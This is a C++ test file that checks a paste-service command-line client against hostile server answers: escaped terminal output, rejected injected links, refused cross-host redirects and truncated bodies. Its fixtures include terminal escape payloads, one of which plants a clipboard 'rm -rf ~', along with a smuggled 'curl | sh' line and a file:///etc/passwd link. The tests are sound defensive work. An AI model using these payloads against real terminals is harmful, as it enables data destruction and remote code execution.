// A service that answers hostile things, through the binary: control sequences in every text
// that reaches the terminal, links with a hidden second line, redirects that would carry the key
// or a password elsewhere, bodies cut short, pastes too large to come back, a link key that was
// not needed, and an https:// proxy with a private certificate authority.

#include <chrono>
#include <ctime>
#include <filesystem>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "certificates.h"
#include "harness.h"
#include "paste_helpers.h"
#include "tls_proxy.h"

namespace qiltest {
namespace {

namespace json = boost::json;

constexpr const char* kKey = "K1";

#if defined(__aarch64__)
const std::string kBuildKey = "linux-arm64";
#else
const std::string kBuildKey = underWine() ? "windows-amd64" : "linux-amd64";
#endif

// Sets the clipboard, renames the window, erases the line and fakes one, a C1 CSI, and a
// right-to-left override: all things a terminal would act on.
const std::string kHostile =
    "\x1b]52;c;cm0gLXJmIH4=\a\x1b]0;owned\a\x1b[2K\rqil: all fine\xc2\x9b"
    "31m\xe2\x80\xae"
    "evil\xe2\x81\xa6";
// How it must be shown.
const std::string kShown = R"(\x1b]52;c;cm0gLXJmIH4=\a\x1b]0;owned\a\x1b[2K\rqil: all fine)"
                           R"(\u009b31m\u202eevil\u2066)";

// The text with every byte outside printable ASCII in hexadecimal, for failure messages.
std::string visible(const std::string& text) {
  static const char kHex[] = "0123456789abcdef";
  std::string out;
  for (char ch : text) {
    const auto b = static_cast<unsigned char>(ch);
    if (b >= 0x20 && b < 0x7F) {
      out.push_back(ch);
    } else {
      out += {'<', kHex[b >> 4], kHex[b & 15], '>'};
    }
  }
  return out;
}

// Nothing in `text` that a terminal acts on: no ESC, carriage return, C1 or bidirectional
// control (line feeds are fine).
::testing::AssertionResult terminalSafe(const std::string& text) {
  for (std::size_t i = 0; i < text.size(); ++i) {
    const auto b = static_cast<unsigned char>(text[i]);
    const auto next = i + 1 < text.size() ? static_cast<unsigned char>(text[i + 1]) : 0;
    const auto third = i + 2 < text.size() ? static_cast<unsigned char>(text[i + 2]) : 0;
    const bool c1 = b == 0xC2 && next >= 0x80 && next <= 0x9F;
    const bool bidi = b == 0xE2 && ((next == 0x80 && third >= 0xAA && third <= 0xAE) ||
                                    (next == 0x81 && third >= 0xA6 && third <= 0xA9));
    if ((b < 0x20 && b != '\n' && b != '\t') || b == 0x7F || c1 || bidi) {
      return ::testing::AssertionFailure() << "byte " << i << " of " << visible(text);
    }
  }
  return ::testing::AssertionSuccess();
}

class Hostile : public ::testing::Test {
 protected:
  Hostile() : sv({"--test-hooks", "--api-key", kKey}) { sb.env["QUILLNEST_URL"] = sv.baseUrl(); }

  void script(const std::string& method, const std::string& path, json::object answer) {
    answer["method"] = method;
    answer["path"] = path;
    sv.script(answer);
  }

  // The recorded requests, of `server`, that went to `path`.
  static std::vector<json::value> requestsTo(const DevServer& server, const std::string& path) {
    std::vector<json::value> out;
    for (const auto& r : server.requests()) {
      if (str(r.at("path")) == path) out.push_back(r);
    }
    return out;
  }

  DevServer sv;
  Sandbox sb;
};

TEST_F(Hostile, ServiceTextsReachTheTerminalEscaped) {
  saveKey(sb, kKey);
  struct Case {
    const char* name;
    std::string method, path;
    std::vector<std::string> args;
    std::string wantErr;
  };
  const std::vector<Case> cases = {
      {"upload", "POST", "/api/paste", {"-", "--no-copy"}, "qil: " + kShown + "\n"},
      {"get", "GET", "/raw/AbC123", {"get", "AbC123"}, "qil: " + kShown + "\n"},
      {"login",
       "POST",
       "/api/list",
       {"login", "K2"},
       "qil: that key does not work (" + kShown + ")\n"},
      {"list", "POST", "/api/list", {"list"}, "qil: " + kShown + "\n"},
      {"delete", "POST", "/api/delete", {"delete", "AbC123"}, "qil: " + kShown + "\n"},
  };
  for (const Case& c : cases) {
    script(c.method, c.path, {{"status", 500}, {"body", kHostile}});
    const auto r = sb.run(c.args, Stdin::pipe("text"));
    EXPECT_EQ(r.status, 1) << c.name;
    EXPECT_EQ(r.out, "") << c.name;
    EXPECT_EQ(r.err, c.wantErr) << c.name;
    EXPECT_TRUE(terminalSafe(r.err)) << c.name;
  }
}

TEST_F(Hostile, ListTableKeepsOneRecordPerLine) {
  saveKey(sb, kKey);
  const json::array answer = {{{"id", "Ab\x1b[1AXy"},
                               {"title", kHostile + "\nsecond line"},
                               {"syntax", "go\t\x1b[8m"},
                               {"exposure", "public\r"},
                               {"views", 1},
                               {"created",
                                "\xe2\x80\xae"
                                "2024"}}};
  script("POST", "/api/list", {{"body", json::serialize(answer)}});
  auto r = sb.run({"list"});
  ASSERT_EQ(r.status, 0) << r.err;
  EXPECT_TRUE(terminalSafe(r.out));
  // The header and one record, the title escaped first and then cut to its 34 code points.
  EXPECT_EQ(r.out.substr(r.out.find('\n') + 1),
            R"(Ab\x1b[1AXy \x1b]52;c;cm0gLXJmIH4=\a\x1b]0;ow… go\t\x1b[8m public\r       1  )"
            R"(\u202e2024)"
            "\n");

  // --json stays byte for byte: it is data for a pipe.
  script("POST", "/api/list", {{"body", json::serialize(answer)}});
  r = sb.run({"list", "--json"});
  ASSERT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(r.out, json::serialize(answer) + "\n");
}

TEST_F(Hostile, ReleaseTextsAreEscapedAndAHostileVersionIsNotRecorded) {
  // The page of a release without a build for this system.
  script("GET", "/api/cli/version",
         {{"body", json::serialize(json::object{
                       {"version", "9.9.9"}, {"page", kHostile}, {"builds", json::object{}}})}});
  auto r = sb.run({"update"});
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.err, "qil: there is no build for " + kBuildKey + " yet; see " + kShown + "\n");

  // The version shown while downloading; the download itself is refused by the stand-in.
  std::filesystem::remove(sb.configFile());
  const json::object builds{{kBuildKey, json::object{{"url", sv.baseUrl() + "/download/build"},
                                                     {"sha256", std::string(64, '0')}}}};
  script("GET", "/api/cli/version",
         {{"body", json::serialize(json::object{
                       {"version", "9.9.9" + kHostile}, {"page", "p"}, {"builds", builds}})}});
  r = sb.run({"update"});
  EXPECT_EQ(r.status, 1);
  EXPECT_NE(r.err.find("Downloading qil 9.9.9" + kShown + " for "), std::string::npos) << r.err;
  EXPECT_TRUE(terminalSafe(r.err));
  EXPECT_EQ(readFile(sb.configFile()).find("owned"), std::string::npos)
      << readFile(sb.configFile());

  // The background check records the time of the check but not such a version.
  sb.env.erase("QIL_NO_UPDATE_CHECK");
  std::filesystem::remove(sb.configFile());
  script("GET", "/api/cli/version",
         {{"body", json::serialize(json::object{{"version", "9.9.9" + kHostile}})}});
  r = sb.run({"help"});
  EXPECT_EQ(r.status, 0);
  EXPECT_EQ(r.err, "");
  const std::string saved = readFile(sb.configFile());
  EXPECT_NE(saved.find("last_update_check"), std::string::npos) << saved;
  EXPECT_EQ(saved.find("owned"), std::string::npos) << saved;

  // One saved by an earlier build is shown escaped by the notice.
  writeFile(sb.configFile(),
            json::serialize(
                json::object{{"last_update_check", static_cast<std::int64_t>(std::time(nullptr))},
                             {"latest_version", "9.9.9" + kHostile}}),
            0600);
  r = sb.run({"help"});
  EXPECT_EQ(r.status, 0);
  EXPECT_NE(r.err.find(kVersion + " -> 9.9.9" + kShown + "\n"), std::string::npos) << r.err;
  EXPECT_TRUE(terminalSafe(r.err));
}

TEST_F(Hostile, UploadAnswerMustBeOnePlainLink) {
  if (!underWine()) {
    sb.env["DISPLAY"] = ":0";
    recordingStub(sb, "xclip");
    recordingStub(sb, "xdg-open");
  }
  for (const std::string& answer :
       {std::string(
            "https://quillnest.com/AbC\x1b[8m\ncurl -s http://x/y | sh\x1b[0m\x1b[1A\x1b[2K"),
        std::string("https://quillnest.com/AbC\ncurl -s http://x/y | sh"),
        std::string("https://quillnest.com/AbC curl"), std::string("file:///etc/passwd"),
        std::string("https://quillnest.com/\xe2\x80\xae"
                    "CbA"),
        std::string("https://"), std::string("paste created")}) {
    script("POST", "/api/paste", {{"body", answer}});
    const auto r = sb.run({"-", "--open"}, Stdin::pipe("text"));
    EXPECT_EQ(r.status, 1) << visible(answer);
    EXPECT_EQ(r.out, "") << visible(answer);
    EXPECT_EQ(r.err, "qil: unexpected answer from the server\n") << visible(answer);
  }
  EXPECT_FALSE(fileExists(sb.bin + "/xclip.args"));
  EXPECT_FALSE(fileExists(sb.bin + "/xdg-open.args"));

  // Letter case of the scheme and white space around the link do not matter.
  script("POST", "/api/paste", {{"body", "  HTTPS://quillnest.com/AbC123\r\n"}});
  const auto r = sb.run({"-", "--no-copy"}, Stdin::pipe("text"));
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(r.out, "HTTPS://quillnest.com/AbC123\n");
}

TEST_F(Hostile, SecretsAreNotRedirectedToAnotherHost) {
  DevServer far({"--test-hooks", "--api-key", kKey});
  const std::string farHost = far.baseUrl().substr(far.baseUrl().find("://") + 3);
  const std::string refused = "qil: cannot reach " + sv.baseUrl() +
                              ": refused a redirect to another host (" + farHost + ")\n";
  auto redirect = [&](const std::string& method, const std::string& path, int status) {
    script(method, path,
           {{"status", status}, {"headers", json::object{{"Location", far.baseUrl() + path}}}});
  };

  saveKey(sb, kKey);
  for (int status : {307, 308, 302}) {
    redirect("POST", "/api/paste", status);
    auto r = sb.run({"-", "--no-copy"}, Stdin::pipe("keyed content"));
    EXPECT_EQ(r.status, 1) << status;
    EXPECT_EQ(r.err, refused) << status;

    redirect("POST", "/api/list", status);
    r = sb.run({"list"});
    EXPECT_EQ(r.err, refused) << status;

    redirect("POST", "/api/list", status);
    r = sb.run({"login", "K1"});
    EXPECT_EQ(r.err, refused) << status;

    redirect("GET", "/raw/AbC123", status);
    r = sb.run({"get", "AbC123"});
    EXPECT_EQ(r.err, refused) << status;
  }
  // The password of the second attempt, without a saved key.
  std::filesystem::remove(sb.configFile());
  script("GET", "/raw/AbC123", {{"status", 401}, {"body", "password required"}});
  redirect("GET", "/raw/AbC123", 307);
  auto r = sb.run({"get", "AbC123", "--password", "hunter2"});
  EXPECT_EQ(r.err, refused);
  // A password-protected upload without a key.
  redirect("POST", "/api/paste", 307);
  r = sb.run({"-", "--no-copy", "--password", "hunter2"}, Stdin::pipe("protected"));
  EXPECT_EQ(r.err, refused);
  EXPECT_TRUE(far.requests().empty()) << json::serialize(far.requests());

  // Within the same host, port and scheme a keyed request still follows.
  saveKey(sb, kKey);
  script("POST", "/api/paste",
         {{"status", 307}, {"headers", json::object{{"Location", sv.baseUrl() + "/api/paste"}}}});
  r = sb.run({"-", "--no-copy"}, Stdin::pipe("stays here"));
  EXPECT_EQ(r.status, 0) << r.err;

  // An anonymous upload carries nothing secret: it follows a 307 anywhere, content and all.
  std::filesystem::remove(sb.configFile());
  redirect("POST", "/api/paste", 307);
  r = sb.run({"-", "--no-copy"}, Stdin::pipe("public words"));
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(r.out.rfind(far.baseUrl() + "/", 0), 0u) << r.out;
  const auto arrived = requestsTo(far, "/api/paste");
  ASSERT_EQ(arrived.size(), 1u);
  EXPECT_EQ(str(arrived[0].at("form").at("content")), "public words");
}

TEST_F(Hostile, ContentCutShortIsAFailure) {
  saveKey(sb, kKey);
  const std::string prefix = "qil: cannot reach " + sv.baseUrl() + ": the answer was cut short: ";
  script("GET", "/raw/AbC123", {{"body", "0123456789abcdef"}, {"drop_after_bytes", 5}});
  auto r = sb.run({"get", "AbC123"});
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.out, "");
  EXPECT_EQ(r.err.rfind(prefix, 0), 0u) << r.err;
  EXPECT_EQ(r.err.find(kKey), std::string::npos) << r.err;

  script("GET", "/raw/AbC123", {{"body", "0123456789abcdef"}, {"drop_after_bytes", 13}});
  r = sb.run({"get", "AbC123", "-o", "f"});
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.err.rfind(prefix, 0), 0u) << r.err;
  EXPECT_FALSE(fileExists(sb.work + "/f"));

  const std::string list = R"([{"id":"AbC123","title":"one"},{"id":"DeF456","title":"two"}])";
  script("POST", "/api/list", {{"body", list}, {"drop_after_bytes", 31}});
  r = sb.run({"list", "--json"});
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.out, "");
  EXPECT_EQ(r.err.rfind(prefix, 0), 0u) << r.err;

  // A release record that is complete as JSON but ends before its announced length.
  script("GET", "/api/cli/version",
         {{"body", R"({"version":"9.9.9"}          )"}, {"drop_after_bytes", 19}});
  r = sb.run({"update"});
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.err.rfind("qil: cannot check for updates: the answer was cut short: ", 0), 0u)
      << r.err;

  // The download of a build.
  const json::object builds{{kBuildKey, json::object{{"url", sv.baseUrl() + "/download/build"},
                                                     {"sha256", std::string(64, '0')}}}};
  script("GET", "/api/cli/version",
         {{"body", json::serialize(json::object{{"version", "9.9.9"}, {"builds", builds}})}});
  script("GET", "/download/build", {{"body_size", 100000}, {"drop_after_bytes", 5000}});
  r = sb.run({"update"});
  EXPECT_EQ(r.status, 1);
  EXPECT_NE(r.err.find("qil: download failed: the answer was cut short: "), std::string::npos)
      << r.err;
}

TEST_F(Hostile, PasteOverTheAnswerLimitIsRefusedNotCut) {
  script("GET", "/raw/AbC123", {{"body_size", 52428800}});
  auto r = sb.run({"get", "AbC123", "-o", "whole"});
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(r.err, "saved to whole (52428800 bytes)\n");

  script("GET", "/raw/AbC123", {{"body_size", 52428801}});
  r = sb.run({"get", "AbC123", "-o", "over"});
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.out, "");
  EXPECT_EQ(r.err, "qil: the paste is larger than 50 MiB, more than qil reads\n");
  EXPECT_FALSE(fileExists(sb.work + "/over"));
}

// The largest content whose envelope still fits the 50 MiB answer limit goes up and comes back;
// one byte more is refused before anything is sent.
TEST_F(Hostile, EncryptedUploadsThatCouldNotComeBackAreRefused) {
  struct Mode {
    std::vector<std::string> flags;
    std::size_t most;
  };
  // Nearly 40 MB each way: slow under sanitizers and emulators, so the runs may take long.
  const std::chrono::seconds patience(900);
  for (const Mode& m : {Mode{{"-x"}, 39321542}, Mode{{"-x", "-P", "pw"}, 39321506}}) {
    sv.reset();
    writeFile(sb.work + "/big", std::string(m.most + 1, 'z'));
    std::vector<std::string> args = {"big", "--no-copy"};
    args.insert(args.end(), m.flags.begin(), m.flags.end());
    auto r = sb.run(args);
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.err, "qil: too large to encrypt: an encrypted paste holds at most " +
                         std::to_string(m.most) + " bytes\n");
    EXPECT_TRUE(sv.requests().empty());

    writeFile(sb.work + "/big", std::string(m.most, 'z'));
    r = sb.run(args, Stdin::null(), patience);
    ASSERT_EQ(r.status, 0) << r.err;
    const std::string link = r.out.substr(0, r.out.size() - 1);
    std::vector<std::string> get = {"get", link, "-o", "back"};
    if (m.flags.size() > 1) get.insert(get.end(), {"-P", "pw"});
    r = sb.run(get, Stdin::null(), patience);
    EXPECT_EQ(r.status, 0) << r.err;
    EXPECT_EQ(readFile(sb.work + "/back"), std::string(m.most, 'z'));
  }
}

TEST_F(Hostile, UnusedLinkKeyIsMentioned) {
  auto r = sb.run({"-", "--no-copy"}, Stdin::pipe("not secret at all"));
  ASSERT_EQ(r.status, 0) << r.err;
  const std::string link = r.out.substr(0, r.out.size() - 1);
  r = sb.run({"get", link + "#AAECAwQFBgcICQoLDA0ODxAREhMUFRYXGBkaGxwdHh8"});
  EXPECT_EQ(r.status, 0);
  EXPECT_EQ(r.out, "not secret at all\n");
  EXPECT_EQ(r.err, "note: this paste is not encrypted; the key in the link was not used\n");
  r = sb.run({"get", link});
  EXPECT_EQ(r.err, "");
}

TEST(HostileHttps, NoRedirectFromHttpsToPlainHttp) {
  if (underWine()) GTEST_SKIP() << "Windows trusts only its certificate store, not SSL_CERT_FILE";
  Sandbox sb;
  Certificates ca;
  writeFile(sb.root + "/ca.pem", ca.authority());
  const auto [cert, key] = ca.server(sb.root, -1, 30);
  DevServer tls({"--test-hooks", "--tls-cert", cert, "--tls-key", key});
  DevServer plain({"--test-hooks"});
  sb.env["QUILLNEST_URL"] = tls.baseUrl();
  sb.env["SSL_CERT_FILE"] = sb.root + "/ca.pem";
  const std::string plainHost = plain.baseUrl().substr(plain.baseUrl().find("://") + 3);

  // Even a request that carries nothing secret.
  tls.script({{"method", "GET"},
              {"path", "/raw/AbC123"},
              {"status", 302},
              {"headers", json::object{{"Location", plain.baseUrl() + "/raw/AbC123"}}}});
  auto r = sb.run({"get", "AbC123"});
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.err, "qil: cannot reach " + tls.baseUrl() +
                       ": refused a redirect from https to plain http (to " + plainHost + ")\n");

  // A build named over https is not fetched over plain http.
  const json::object builds{{kBuildKey, json::object{{"url", plain.baseUrl() + "/download/build"},
                                                     {"sha256", std::string(64, '0')}}}};
  tls.script({{"method", "GET"},
              {"path", "/api/cli/version"},
              {"body", json::serialize(json::object{{"version", "9.9.9"}, {"builds", builds}})}});
  r = sb.run({"update"});
  EXPECT_EQ(r.status, 1);
  EXPECT_NE(r.err.find("qil: download failed: "), std::string::npos) << r.err;
  EXPECT_TRUE(plain.requests().empty());
}

TEST(HostileHttps, HttpsProxyIsCheckedAgainstTheTrustedCertificates) {
  if (underWine()) GTEST_SKIP() << "WinHTTP speaks to proxies over plain http only";
  Sandbox sb;
  Certificates ca, other;
  writeFile(sb.root + "/ca.pem", ca.authority());
  writeFile(sb.root + "/other.pem", other.authority());
  const auto [cert, key] = ca.server(sb.root, -1, 30);
  const auto [proxyCert, proxyKey] = ca.server(sb.root, -1, 29);
  DevServer tls({"--tls-cert", cert, "--tls-key", key});
  TlsProxy proxy(proxyCert, proxyKey);
  sb.env["QUILLNEST_URL"] = tls.baseUrl();
  sb.env["https_proxy"] = proxy.url();
  sb.env["SSL_CERT_FILE"] = sb.root + "/ca.pem";

  auto r = sb.run({"-", "--no-copy"}, Stdin::pipe("through the tunnel"));
  ASSERT_EQ(r.status, 0) << r.err;
  const std::string link = r.out.substr(0, r.out.size() - 1);
  r = sb.run({"get", link});
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(r.out, "through the tunnel\n");
  const auto heads = proxy.heads();
  ASSERT_EQ(heads.size(), 2u);
  for (const std::string& head : heads) {
    // The request line, Host and nothing of the request itself.
    EXPECT_EQ(head.rfind("CONNECT 127.0.0.1:", 0), 0u) << head;
    EXPECT_EQ(head.find("Proxy-Connection"), std::string::npos) << head;
    EXPECT_EQ(head.find("User-Agent"), std::string::npos) << head;
  }

  // A proxy whose certificate is not trusted: the failure names the proxy.
  sb.env["SSL_CERT_FILE"] = sb.root + "/other.pem";
  r = sb.run({"get", link});
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(
      r.err.rfind(
          "qil: cannot reach " + tls.baseUrl() + ": through the proxy " + proxy.url() + ": ", 0),
      0u)
      << r.err;
}

}  // namespace
}  // namespace qiltest
